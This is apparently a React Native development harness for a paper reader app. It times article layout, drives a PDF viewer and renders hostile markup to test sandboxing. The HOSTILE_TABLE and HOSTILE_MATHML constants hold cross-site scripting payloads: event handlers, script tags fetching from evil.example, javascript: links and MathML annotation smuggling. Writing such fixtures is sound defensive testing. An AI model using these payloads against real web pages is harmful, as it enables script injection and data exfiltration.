import { useEffect, useRef, useState } from 'react';
import { ScrollView, StyleSheet, Text, View } from 'react-native';
import { SafeAreaProvider } from '../platform/device';
import { ParsedArticle } from '../screens/reader/ParsedArticle';
import { PdfDocument } from '../screens/reader/PdfDocument';
import { ReaderRichText } from '../screens/reader/ReaderRichText';
import type { AnalysisSection } from '../model/types';
import { fontFamily, palette } from '../theme';
import { ThemeProvider } from '../theme/ThemeProvider';

// A development page for the browser flows of the parsed reader: a long parsed paper drawn as the reader draws it
// and the same sections as plain text, each timed from being asked for until the last section is laid out; and
// hostile table and MathML markup in the typesetting frames; and the PDF mode's document at any address, with what it
// reported. The app's navigation never leads here; it opens with `?reader-harness`.

export type ReaderBenchKind = 'article' | 'plain';

export interface ReaderHarnessApi {
  /** Milliseconds from the switch until the last section and every web view have their size, two frames on. */
  measure(kind: ReaderBenchKind): Promise<number>;
  /** Draws the hostile markup; resolves once its frames have reported their heights. */
  showHostile(): Promise<void>;
  /** Shows the PDF at `uri` as the reader's PDF mode does, on `page`; a second call with the same address turns the page. */
  showPdf(uri: string, page: number): void;
  /** What the PDF document reported since it was last shown: "progress", "load N", "page P/N" and "error TEXT". */
  pdfEvents(): string[];
}

declare global {
  interface Window {
    readerHarness?: ReaderHarnessApi;
  }
}

/** Table and MathML as a hostile parse could hand them over: scripts, loads, links and handlers throughout. */
export const HOSTILE_TABLE =
  '<table><caption>Hostile</caption><tr><th onclick="parent.postMessage(1,\'*\')">a</th><td><img src="https://evil.example/t.png" onerror="fetch(\'https://evil.example/e\')">1</td></tr>' +
  '<tr><td><a href="javascript:alert(1)">2</a><script>fetch("https://evil.example/s")</script></td><td style="background:url(https://evil.example/b.png)">3</td></tr></table>' +
  '<iframe src="https://evil.example/f"></iframe><link rel="stylesheet" href="https://evil.example/c.css"><form action="https://evil.example/p"><input name="x"></form>';
export const HOSTILE_MATHML =
  '<math display="block"><mi href="https://evil.example/m" onclick="fetch(\'https://evil.example/c\')">x</mi><mo>=</mo>' +
  '<semantics><mn>2</mn><annotation-xml encoding="text/html"><img src="https://evil.example/a.png"><script>fetch("https://evil.example/x")</script></annotation-xml></semantics>' +
  '<mglyph src="https://evil.example/g.png"/></math>';

const SECTION_COUNT = 60;
/** The development backend's figure stand-in, reached through the development address map. */
const FIGURES = 'https://figures.paperlume.example/figures';
const CATEGORIES = ['结构', '贡献', '方法', '实验', '局限'] as const;

/** Sixty sections: ten with a formula or a table, ten others with a figure, the rest text alone. */
export function benchSections(): AnalysisSection[] {
  return Array.from({ length: SECTION_COUNT }, (_, index) => {
    const text = `Section ${index + 1} studies sparse fields sampled at a few points, and recovers them with a prior learned from many similar fields.`;
    const blocks: NonNullable<AnalysisSection['blocks']> = [{ type: 'text', text }, { type: 'text', text: `${text} It reports the error on held-out fields.` }];
    if (index % 12 === 0) blocks.push({ type: 'formula', tex: `L_{${index}} = \\sum_{i=1}^{n} \\frac{(x_i - \\hat{x}_i)^2}{\\sigma_i^2}`, number: `(${index / 12 + 1})` });
    if (index % 12 === 6) blocks.push({ type: 'table', text: `Model | Error\nPrior | 0.${index}\nOurs | 0.0${index}`, caption: `Table ${Math.floor(index / 12) + 1}: errors` });
    if (index % 6 === 3) {
      blocks.push({ type: 'image', images: [{ uri: `${FIGURES}/bench-${index}-960x480.png` }], caption: `Figure ${index + 1}: a field` });
    }
    return { id: `bench-${index}`, category: CATEGORIES[index % CATEGORIES.length], title: `${index + 1} Sparse fields, part ${index + 1}`, body: text, blocks };
  });
}

function PlainSections({ sections }: { sections: readonly AnalysisSection[] }) {
  return (
    <ScrollView contentContainerStyle={styles.plain}>
      {sections.map((section) => (
        <View key={section.id} style={styles.section}>
          <Text style={styles.title}>{section.title}</Text>
          {(section.blocks ?? []).map((block, index) => (
            <Text key={index} style={styles.text}>
              {block.type === 'formula' ? block.tex : block.type === 'image' ? (block.caption ?? '') : block.text}
            </Text>
          ))}
        </View>
      ))}
    </ScrollView>
  );
}

const nextFrame = () => new Promise<void>((resolve) => requestAnimationFrame(() => resolve()));

/** The last section is on the page, and every table's web view has taken the height its page reported. */
function laidOut(sections: readonly AnalysisSection[], kind: ReaderBenchKind): boolean {
  const last = sections[sections.length - 1].title;
  if (!Array.from(document.querySelectorAll('div')).some((node) => node.textContent === last)) return false;
  if (kind === 'plain') return true;
  const tables = sections.reduce((count, section) => count + (section.blocks ?? []).filter((block) => block.type === 'table').length, 0);
  const frames = Array.from(document.querySelectorAll('iframe'));
  return frames.length === tables && frames.every((frame) => frame.getBoundingClientRect().height > 0);
}

export function ReaderHarness() {
  const [shown, setShown] = useState<{ kind: ReaderBenchKind | 'hostile'; run: number } | null>(null);
  const [pdfShown, setPdfShown] = useState<{ uri: string; page: number } | null>(null);
  const pdfEvents = useRef<string[]>([]);
  const [sections] = useState(benchSections);
  const scrollOffset = useRef(0);
  useEffect(() => {
    window.readerHarness = {
      showPdf(uri, page) {
        setShown(null);
        setPdfShown((before) => {
          if (before?.uri !== uri) pdfEvents.current = [];
          return { uri, page };
        });
      },
      pdfEvents: () => [...pdfEvents.current],
      async showHostile() {
        setPdfShown(null);
        setShown({ kind: 'hostile', run: performance.now() });
        const frames = () => Array.from(document.querySelectorAll('iframe'));
        while (frames().length < 2 || !frames().every((frame) => frame.getBoundingClientRect().height > 0)) await nextFrame();
      },
      async measure(kind) {
        setShown(null);
        await nextFrame();
        await nextFrame();
        const started = performance.now();
        setPdfShown(null);
        setShown({ kind, run: started });
        while (!laidOut(sections, kind)) await nextFrame();
        await nextFrame();
        await nextFrame();
        return performance.now() - started;
      },
    };
  }, [sections]);
  const none = () => {};
  return (
    <ThemeProvider initialContext="light">
      <SafeAreaProvider>
        <View style={styles.page}>
          <Text>reader harness ready</Text>
          {shown?.kind === 'article' ? (
            <ParsedArticle
              key={shown.run}
              paperId="bench"
              sections={sections}
              pageCount={120}
              restoring={false}
              selection={null}
              translation={null}
              onSelectText={none}
              onJumpEvidence={none}
              onRetryTranslation={none}
              onCloseTranslation={none}
              onAskPaper={none}
              scrollOffset={scrollOffset}
            />
          ) : shown?.kind === 'plain' ? (
            <PlainSections key={shown.run} sections={sections} />
          ) : shown?.kind === 'hostile' ? (
            <View style={styles.plain}>
              <ReaderRichText mode="table" content={HOSTILE_TABLE} />
              {/* TeX that does not typeset, so that the frame falls back to the MathML. */}
              <ReaderRichText mode="formula" content={'\\frac{'} mathml={HOSTILE_MATHML} display />
            </View>
          ) : pdfShown ? (
            <PdfDocument
              key={pdfShown.uri}
              uri={pdfShown.uri}
              page={pdfShown.page}
              onProgress={() => pdfEvents.current.at(-1) === 'progress' || pdfEvents.current.push('progress')}
              onLoad={(count) => pdfEvents.current.push(`load ${count}`)}
              onPageChanged={(page, count) => pdfEvents.current.push(`page ${page}/${count}`)}
              onError={(message) => pdfEvents.current.push(`error ${message}`)}
            />
          ) : null}
        </View>
      </SafeAreaProvider>
    </ThemeProvider>
  );
}

const styles = StyleSheet.create({
  page: { flex: 1, backgroundColor: palette.paper },
  plain: { paddingHorizontal: 20, paddingBottom: 120 },
  section: { gap: 6, marginTop: 28 },
  title: { fontFamily, fontSize: 18, fontWeight: '600', color: palette.ink },
  text: { fontFamily, fontSize: 16, lineHeight: 28, color: palette.text },
});
